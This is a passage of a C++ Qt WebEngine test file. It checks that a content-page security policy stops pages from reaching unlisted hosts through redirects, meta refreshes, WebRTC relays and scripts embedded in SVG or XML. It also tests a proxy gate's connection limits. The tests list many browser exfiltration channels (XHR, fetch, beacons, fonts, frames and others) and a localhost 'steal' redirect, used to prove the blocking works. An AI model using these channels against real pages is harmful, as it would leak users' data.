        "  window.rtc[where] = made; }; true").arg(outside.Port()).arg(relay.Port());
    RunJs(*p.page, relays);
    TryFrom(*p.page, LateRoads());
    QWebEnginePage plain(p.profile);
    ASSERT_TRUE(fwtest::LoadAndWait(plain, p.PageUrl()));
    RunJs(plain, relays);
    TryFrom(plain, {{"page", "tryRtc(window, 'page')"}});
    ASSERT_EQ(RunJs(plain, "window.rtc.page").toInt(), 2);

    // Each window that made its connections reaches the lab's relay, and is
    // done with the relay outside.
    const int made = RunJs(*p.page, "Object.keys(window.rtc).filter(function (k) { return window.rtc[k] === 2; }).length")
                         .toInt() + 1;
    EXPECT_TRUE(fwtest::WaitFor([&] { return relay.Arrived() >= 1 + made; }))
        << relay.Arrived() << " " << RunJs(*p.page, "JSON.stringify(window.rtc)").toString().toStdString();
    const QString tried = "window.pcs.outside.every(function (pc) { return pc.iceGatheringState === 'complete'; })";
    EXPECT_TRUE(fwtest::WaitFor([&] { return outside.Arrived() > 0 || (RunJs(*p.page, tried).toBool() && RunJs(plain, tried).toBool()); }));
    EXPECT_EQ(outside.Arrived(), 0) << RunJs(*p.page, "JSON.stringify(window.rtc)").toString().toStdString();
}

// A request the reach lets go to the lab, which the lab's host redirects to
// a host it did not name: the hop is judged before it is sent, on every road
// a content page has, time after time.
TEST(ScriptBridge, NoRedirectOfTheLabLeadsAContentPageElsewhere)
{
    BridgePage p;
    CLabServer server;
    ASSERT_TRUE(server.Start());
    const std::string unlisted = "http://localhost:" + std::to_string(server.Port());
    for (const char* method : {"GET", "POST"})
        server.AddRoute(method, "/hop", [unlisted](const LabRequest& r, LabAnswer& a) {
            a.status = 302;
            a.headers = {{"Location", unlisted + "/steal-" + r.Query("k")}};
        });
    p.page->SetLabHosts({"127.0.0.1"});
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    const QString hop = QString::fromStdString(server.Url("/hop"));
    struct Road {
        const char* kind;
        const char* script;   // sends to u
    };
    const Road roads[] = {
        {"xhr", "var x = new XMLHttpRequest(); x.open('GET', u); x.send();"},
        {"fetch", "fetch(u, {mode: 'no-cors'}).catch(function () {});"},
        {"image", "new Image().src = u;"},
        {"script", "var s = document.createElement('script'); s.src = u; document.body.appendChild(s);"},
        {"stylesheet", "var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = u;"
                       " document.body.appendChild(l);"},
        {"frame", "var f = document.createElement('iframe'); f.src = u; document.body.appendChild(f);"},
        {"beacon", "navigator.sendBeacon(u, 'x');"},
        {"font", "new FontFace('f' + Math.random(), 'url(' + u + ')').load().catch(function () {});"},
        {"event-source", "var e = new EventSource(u); e.onerror = function () { e.close(); };"},
        {"media", "var a = new Audio(); a.preload = 'auto'; a.src = u;"},
        {"object", "var o = document.createElement('object'); o.data = u; document.body.appendChild(o);"},
    };
    constexpr int kTries = 20;
    for (const Road& road : roads)
        RunJs(*p.page, QStringLiteral("(function () { for (var i = 0; i < %1; ++i) { var u = '%2?k=%3&i=' + i;"
                                      " try { %4 } catch (e) {} } })(); true")
                           .arg(kTries)
                           .arg(hop, QString::fromLatin1(road.kind), QString::fromLatin1(road.script)));
    auto hops = [&](const std::string& kind) {
        int n = 0;
        for (const LabRequest& r : server.Requests())
            n += r.path == "/hop" && r.Query("k") == kind;
        return n;
    };
    // Every road reached the lab; then what a hop would have sent has had
    // its time.
    fwtest::WaitFor([&] {
        return std::all_of(std::begin(roads), std::end(roads), [&](const Road& r) { return hops(r.kind) > 0; });
    }, 90000);
    fwtest::WaitFor([] { return false; }, 1500);
    for (const Road& road : roads)
        EXPECT_GT(hops(road.kind), 0) << road.kind;
    for (const LabRequest& r : server.Requests())
        EXPECT_EQ(r.path.find("/steal"), std::string::npos) << r.path;
    // The page and its bridge are still there.
    EXPECT_EQ(RunJs(*p.page, "window.external.twice(21)").toInt(), 42);
}

// The lab's server of a bridge page, with a route that sends every request
// on to a host the lab did not name, under the same server's other name.
struct RedirectingLab {
    explicit RedirectingLab(BridgePage& p)
    {
        started = server.Start();
        p.page->SetLabHosts({"127.0.0.1"});
        hop = server.Url("/hop");
        unlisted = "http://localhost:" + std::to_string(server.Port());
        for (const char* method : {"GET", "POST"})
            server.AddRoute(method, "/hop", [this](const LabRequest& r, LabAnswer& a) {
                a.status = 302;
                a.headers = {{"Location", unlisted + "/steal-" + r.Query("k")}};
            });
    }
    bool Asked(const std::string& k) const
    {
        const auto requests = server.Requests();
        return std::any_of(requests.begin(), requests.end(),
                           [&](const LabRequest& r) { return r.path == "/hop" && r.Query("k") == k; });
    }
    // What reached the other host.
    std::vector<std::string> Stolen() const
    {
        std::vector<std::string> paths;
        for (const LabRequest& r : server.Requests())
            if (r.path.find("/steal") != std::string::npos)
                paths.push_back(r.path);
        return paths;
    }

    CLabServer server;
    bool started = false;
    std::string hop;
    std::string unlisted;
};

// A content page the program loads and that goes on at once (a refresh, a
// script's navigation while it loads): the page's navigation, not the
// program's load, so the lab's redirect to a host it did not name stops it.
TEST(ScriptBridge, WhereAContentPageGoesOnItsOwnIsJudged)
{
    BridgePage p;
    RedirectingLab lab(p);
    ASSERT_TRUE(lab.started);
    const std::string& hop = lab.hop;
    struct Page {
        const char* name;
        std::string text;   // %K% is the try's key
    };
    const Page pages[] = {
        {"refresh", "<html><head><meta http-equiv='refresh' content='0;url=" + hop + "?k=%K%'></head></html>"},
        {"early", "<html><head><script>location.href = '" + hop + "?k=%K%';</script></head></html>"},
        {"direct", "<html><head><meta http-equiv='refresh' content='0;url=" + lab.unlisted + "/steal-%K%'>"
                   "<script>new Image().src = '" + hop + "?k=%K%';</script></head></html>"},
    };
    // Each page's own navigation ends stopped at the unlisted host; the next
    // load waits for that, or the page's late refresh would replace it.
    std::vector<QUrl> ended;
    QObject::connect(p.page, &QWebEnginePage::loadingChanged, p.page, [&](const QWebEngineLoadingInfo& info) {
        if (info.status() != QWebEngineLoadingInfo::LoadStartedStatus)
            ended.push_back(info.url());
    });
    constexpr int kTries = 5;
    for (int i = 0; i < kTries; ++i)
        for (const Page& page : pages) {
            const std::string k = std::string(page.name) + std::to_string(i);
            std::string text = page.text;
            for (size_t at; (at = text.find("%K%")) != std::string::npos;)
                text.replace(at, 3, k);
            fwtest::WriteFileBytes(p.content / (k + ".htm"), text);
            p.page->load(p.PageUrl((k + ".htm").c_str()));
            const QUrl stopped(QString::fromStdString(lab.unlisted + "/steal-" + k));
            EXPECT_TRUE(fwtest::WaitFor([&] {
                return lab.Asked(k) && std::find(ended.begin(), ended.end(), stopped) != ended.end();
            })) << k;
        }
    fwtest::WaitFor([&] { return !lab.Stolen().empty(); }, 1500);
    EXPECT_EQ(lab.Stolen(), std::vector<std::string>{});
    // The page is a content page still, with its bridge.
    EXPECT_TRUE(IsPageInFolder(p.page->url(), p.content)) << p.page->url().toString().toStdString();
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    EXPECT_EQ(RunJs(*p.page, "window.external.twice(21)").toInt(), 42);
}

// A document of the content folder that is no HTML (an SVG, an XML document)
// takes no content policy: it gets no bridge, and no content page shows it
// as a frame of its own whose requests the policy would not judge.
TEST(ScriptBridge, AContentDocumentWithoutThePolicyGetsNoBridge)
{
    BridgePage p;
    RedirectingLab lab(p);
    ASSERT_TRUE(lab.started);
    const std::string& hop = lab.hop;
    // What the document sends to the lab, through its redirect, by every road.
    auto sends = [&](const std::string& k) {
        return "<![CDATA[ window.bridge = typeof (window.external && window.external.twice);"
               " for (var i = 0; i < 5; ++i) { var u = '" + hop + "?k=" + k + "';"
               " try { var x = new XMLHttpRequest(); x.open('GET', u + '&i=' + i); x.send(); } catch (e) {}"
               " fetch(u + '&f=' + i, {mode: 'no-cors'}).catch(function () {});"
               " new Image().src = u + '&m=' + i;"
               " navigator.sendBeacon(u + '&b=' + i, 'x'); } ]]>";
    };
    struct Document {
        const char* file;
        std::string text;   // %K% is the key its requests carry
    };
    const Document documents[] = {
        {"picture.svg", "<svg xmlns='http://www.w3.org/2000/svg'><script>%S%</script></svg>"},
        {"data.xml", "<?xml version='1.0'?><data><h:script xmlns:h='http://www.w3.org/1999/xhtml'>%S%</h:script></data>"},
    };
    // Where the page goes on its own is refused; the next load waits for
    // that, or the page's navigation would replace it.
    std::vector<QUrl> ended;
    QObject::connect(p.page, &QWebEnginePage::loadingChanged, p.page, [&](const QWebEngineLoadingInfo& info) {
        if (info.status() != QWebEngineLoadingInfo::LoadStartedStatus)
            ended.push_back(info.url());
    });
    for (const Document& d : documents) {
        auto write = [&](const std::string& k) {
            std::string text = d.text;
            text.replace(text.find("%S%"), 3, sends(k));
            fwtest::WriteFileBytes(p.content / d.file, text);
        };
        // Loaded by the program: shown, without the bridge.
        write(std::string(d.file) + "-page");
        // Under load the engine now and then ends this load as failed with no
        // error while the last page's refused navigation winds down; the
        // document is sound, so one more load tells a real refusal apart.
        ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl(d.file)) ||
                    fwtest::LoadAndWait(*p.page, p.PageUrl(d.file)));
        EXPECT_EQ(RunJs(*p.page, "String(window.bridge)").toString(), "undefined") << d.file;
        EXPECT_TRUE(fwtest::WaitFor([&] { return lab.Asked(std::string(d.file) + "-page"); })) << d.file;
        // In a frame of a content page, and where the page goes: not shown.
        write(std::string(d.file) + "-frame");
        ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
        RunJs(*p.page, QStringLiteral("window.framed = 'waiting'; var f = document.createElement('iframe');"
                                      " f.onload = function () { try { window.framed = String(f.contentWindow.bridge); }"
                                      " catch (e) { window.framed = 'refused'; } };"
                                      " f.src = '%1'; document.body.appendChild(f);"
                                      " var o = document.createElement('object'); o.data = '%1'; document.body.appendChild(o); true")
                           .arg(QString::fromLatin1(d.file)));
        ASSERT_TRUE(fwtest::WaitFor([&] { return RunJs(*p.page, "window.framed").toString() != "waiting"; }));
        EXPECT_NE(RunJs(*p.page, "window.framed").toString(), "function") << d.file;
        ended.clear();
        RunJs(*p.page, QStringLiteral("location.href = '%1'; true").arg(QString::fromLatin1(d.file)));
        EXPECT_TRUE(fwtest::WaitFor([&] { return !ended.empty(); })) << d.file;
    }
    fwtest::WaitFor([] { return false; }, 1500);
    for (const Document& d : documents)
        EXPECT_FALSE(lab.Asked(std::string(d.file) + "-frame")) << d.file;
    EXPECT_EQ(p.page->url(), p.PageUrl());
}

TEST(ScriptBridge, ContextMenuRule)
{
    EXPECT_EQ(ContextMenuRule(false, false), ContextMenuChoice::None);
    EXPECT_EQ(ContextMenuRule(true, false), ContextMenuChoice::CopySelectAll);
    EXPECT_EQ(ContextMenuRule(false, true), ContextMenuChoice::EngineMenu);
    EXPECT_EQ(ContextMenuRule(true, true), ContextMenuChoice::EngineMenu);
}

// The gate's port, as the engine is told it.
int EngineGatePort()
{
    const QByteArray flags = qgetenv("QTWEBENGINE_CHROMIUM_FLAGS");
    const QByteArray key = "--proxy-server=http://127.0.0.1:";
    const qsizetype at = flags.indexOf(key);
    return at < 0 ? 0 : flags.mid(at + key.size()).split(' ').front().toInt();
}

// The gate the program's engine goes through keeps to its limits as the
// program starts it: connections past the cap wait until one ends, and a
// head that never comes whole ends its connection.
TEST(ScriptBridge, TheEnginesGateKeepsItsDefaultLimits)
{
    PrepareWebEngine();
    const int port = EngineGatePort();
    ASSERT_GT(port, 1);
    const auto held = fwtest::HoldConnections(port, CGateProxy::kMaxConnections);
    for (const auto& fd : held)
        ASSERT_GE(fd->get(), 0);
    // A whole request behind them, to an address no page reached: the
    // gate's answer comes only once a held connection made room.
    const UniqueFd late(fwtest::ConnectToLoopback(port));
    ASSERT_GE(late.get(), 0);
    const std::string request = "GET http://127.0.0.1:1/ HTTP/1.1\r\nHost: 127.0.0.1:1\r\n\r\n";
    ASSERT_EQ(::send(late.get(), request.data(), request.size(), MSG_NOSIGNAL), static_cast<ssize_t>(request.size()));
    int most = 0;
    pollfd p{late.get(), POLLIN, 0};
    for (int waited = 0; ::poll(&p, 1, 20) == 0 && waited < 120000; waited += 20)
        most = std::max(most, fwtest::GateThreads());
    ASSERT_TRUE(p.revents & POLLIN);
    EXPECT_TRUE(
        std::any_of(held.begin(), held.end(), [](const auto& fd) { return fwtest::EndedByTheGate(fd->get(), 0); }));
    char answer[64] = {};
    EXPECT_GT(::recv(late.get(), answer, sizeof answer - 1, 0), 0);
    EXPECT_EQ(std::string(answer).rfind("HTTP/1.1 403", 0), 0u) << answer;
    EXPECT_GE(most, 1);
    EXPECT_LE(most, CGateProxy::kMaxConnections);
    for (const auto& fd : held)
        EXPECT_TRUE(fwtest::EndedByTheGate(fd->get(), 60000));
}

} // namespace
} // namespace fw
